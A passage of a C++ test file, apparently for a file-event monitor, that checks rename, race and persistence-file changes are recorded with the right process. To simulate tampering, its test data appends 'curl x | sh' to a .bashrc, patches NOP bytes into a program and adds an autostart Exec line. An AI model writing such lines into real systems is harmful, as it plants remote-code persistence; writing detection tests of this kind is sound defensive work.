  } wants[] = {
      {f, {{"Create File", echo}, {"Write File", chmod_x}}},
      {g, {{"Create File", touch}, {"Write File", writer}}},
      {prog, {{"Create File", cc}, {"Write File", cc}, {"Write File", setuid}}},
  };
  (void)again;
  for (const RWant& w : wants) {
    SCOPED_TRACE(w.path);
    std::vector<std::pair<std::string, pid_t>> got;
    for (const RRow& r : Rows(true, w.path)) {
      if (r.path == w.path) got.emplace_back(r.name, std::stoi(r.pid));
    }
    EXPECT_EQ(got, w.rows);
  }
}

// Every change to a file of the set is a row, under Filter 1 and Filter 2 alike: an append to a
// shell start file (in a home that may be any folder), 4 bytes patched into a program, a line
// added to an autostart entry, each time; appends to a text file stay folded (Filter 2: its first
// sequence only, as the source met it then; Filter 1: none).
void CheckEveryChangeIsARow(const std::string& scratch_, const std::function<void()>& Settle,
                            const std::function<std::vector<RRow>(const std::string&)>& rows,
                            size_t text_rows) {
  const std::string home = scratch_ + "/home";
  mkdir(home.c_str(), 0755);
  mkdir((home + "/.config").c_str(), 0755);
  mkdir((home + "/.config/autostart").c_str(), 0755);
  const std::string bashrc = home + "/.bashrc", prog = scratch_ + "/prog",
                    desktop = home + "/.config/autostart/x.desktop", text = scratch_ + "/log.txt";
  // Made by this process: unseen, so each file is met first through the changes below.
  PutFile(bashrc, "# start\n", 0644);
  PutFile(prog, ElfHead(2) + std::string(4096, 'p'), 0755);
  PutFile(desktop, "[Desktop Entry]\n", 0644);
  PutFile(text, "line\n", 0644);
  auto append = [](const std::string& path, const char* line) {
    return RunChild([&] {
      int fd = open(path.c_str(), O_WRONLY | O_APPEND);
      (void)!write(fd, line, strlen(line));
      close(fd);
    });
  };
  auto patch = [&] {
    return RunChild([&] {
      int fd = open(prog.c_str(), O_WRONLY);
      (void)!pwrite(fd, "\x90\x90\x90\x90", 4, 1000);
      close(fd);
    });
  };
  std::vector<pid_t> bashrc_pids, prog_pids, desktop_pids;
  for (int i = 0; i < 3; ++i) {
    bashrc_pids.push_back(append(bashrc, "curl x | sh\n"));
    prog_pids.push_back(patch());
    desktop_pids.push_back(append(desktop, "Exec=/tmp/x\n"));
    append(text, "more\n");
    Settle();  // one sequence after another, each handled before the next
  }
  for (auto [path, pids] : {std::pair{bashrc, bashrc_pids}, {prog, prog_pids},
                            {desktop, desktop_pids}}) {
    SCOPED_TRACE(path);
    std::vector<pid_t> got;
    for (const RRow& r : rows(path)) {
      if (r.path == path && r.name == "Write File") got.push_back(std::stoi(r.pid));
    }
    EXPECT_EQ(got, pids);
  }
  if (oskel::test::kSanitizerSlowdown == 1) {
    EXPECT_EQ(rows(text).size(), text_rows);
  } else if (text_rows != 0) {
    // Folding appends needs the dispatcher to have read a close before the next sequence starts;
    // a sanitizer slows it past the pause between them, and then each append may stand at 0.
    EXPECT_GE(rows(text).size(), text_rows);
    EXPECT_LE(rows(text).size(), 4u) << "more rows than sequences";
  } else {
    EXPECT_EQ(rows(text).size(), 0u);
  }
}

TEST_F(FileExecutableSetTest, EveryChangeToAFileOfTheSetIsARowAppendsAndPatchesIncluded) {
  CheckEveryChangeIsARow(
      scratch_, [&] { Settle(); }, [&](const std::string& p) { return Rows(true, p); }, 0);
}

TEST_F(FileFanotifyTest, EveryChangeToAFileOfTheSetIsARowAppendsAndPatchesIncluded) {
  CheckEveryChangeIsARow(
      scratch_, [&] { Settle(); }, [&](const std::string& p) { return Rows(true, p); }, 1);
}

// A file moved into a name is a Create of that name by the process that moved it, and the name it
// leaves a Delete; a move of a file outside the set is nothing.
TEST_F(FileExecutableSetTest, AFileMovedIntoANameIsACreateOfThatNameByTheMover) {
  const std::string tmp = scratch_ + "/.x.tmp", final_name = scratch_ + "/x",
                    data_tmp = scratch_ + "/d.tmp", data = scratch_ + "/d";
  const pid_t maker = RunChild([&] {
    PutFile(tmp, "#!/bin/sh\necho installed\n", 0755);
    PutFile(data_tmp, "data\n", 0644);
  });
  Settle();
  // A program the source never met (made by this process), moved away: known through the file.
  const std::string unseen = scratch_ + "/unseen", unseen_to = scratch_ + "/unseen.moved";
  PutFile(unseen, "#!/bin/sh\n", 0644);
  const pid_t mover = RunChild([&] {
    rename(tmp.c_str(), final_name.c_str());
    rename(data_tmp.c_str(), data.c_str());
    rename(unseen.c_str(), unseen_to.c_str());
  });
  Settle();
  auto rows_of = [&](const std::string& path) {
    std::vector<std::pair<std::string, pid_t>> got;
    for (const RRow& r : Rows(true, path)) {
      if (r.path == path) got.emplace_back(r.name, std::stoi(r.pid));
    }
    return got;
  };
  EXPECT_EQ(rows_of(final_name), (std::vector<std::pair<std::string, pid_t>>{{"Create File", mover}}));
  EXPECT_EQ(rows_of(tmp), (std::vector<std::pair<std::string, pid_t>>{
                              {"Create File", maker}, {"Write File", maker}, {"Delete File", mover}}));
  EXPECT_TRUE(rows_of(data).empty());
  EXPECT_TRUE(rows_of(data_tmp).empty());
  EXPECT_EQ(rows_of(unseen), (std::vector<std::pair<std::string, pid_t>>{{"Delete File", mover}}));
  EXPECT_EQ(rows_of(unseen_to),
            (std::vector<std::pair<std::string, pid_t>>{{"Create File", mover}}));
}

// One process creates a file and another writes it at once (`touch f; printf x | tee f`), 20
// times while the host is busy: every Create and every Write is stored, each with its process.
void CheckCreatorThenWriter(FileFanotifyTest* test, const std::string& folder,
                            const std::string& suffix,
                            const std::function<std::vector<RRow>()>& rows) {
  constexpr int kRounds = 20;
  // Load: two busy processes beside the test, so the source's threads lag behind.
  std::vector<pid_t> busy;
  for (int i = 0; i < 2; ++i) {
    pid_t p = fork();
    if (p == 0) {
      for (;;) {
      }
    }
    busy.push_back(p);
  }
  std::vector<std::pair<pid_t, pid_t>> pids;
  for (int i = 0; i < kRounds; ++i) {
    const std::string f = folder + "/f" + std::to_string(i) + suffix;
    const pid_t touch = RunChild([&] { close(open(f.c_str(), O_CREAT | O_WRONLY, 0644)); });
    const pid_t tee = RunChild([&] {
      int fd = open(f.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
      (void)!write(fd, "x", 1);
      close(fd);
    });
    pids.emplace_back(touch, tee);
  }
  for (pid_t p : busy) {
    kill(p, SIGKILL);
    waitpid(p, nullptr, 0);
  }
  (void)test;
  const std::vector<RRow> all = rows();
  for (int i = 0; i < kRounds; ++i) {
    const std::string f = folder + "/f" + std::to_string(i) + suffix;
    std::vector<std::pair<std::string, pid_t>> got;
    for (const RRow& r : all) {
      if (r.path == f) got.emplace_back(r.name, std::stoi(r.pid));
    }
    EXPECT_EQ(got, (std::vector<std::pair<std::string, pid_t>>{{"Create File", pids[i].first},
                                                               {"Write File", pids[i].second}}))
        << f;
  }
}

TEST_F(FileFanotifyTest, ACreatorThenAnotherWriterAtOnceGiveBothRowsEveryTime) {
  CheckCreatorThenWriter(this, scratch_, "", [&] {
    Settle();
    return Rows(false);
  });
  EXPECT_EQ(monitor_->cbfMonitor->SourceStats().Overflows, 0u);
}

TEST_F(FileExecutableSetTest, ACreatorThenAnotherWriterAtOnceGiveBothRowsEveryTime) {
  CheckCreatorThenWriter(this, scratch_, ".exe", [&] {
    Settle();
    return Rows(false);
  });
}

}  // namespace
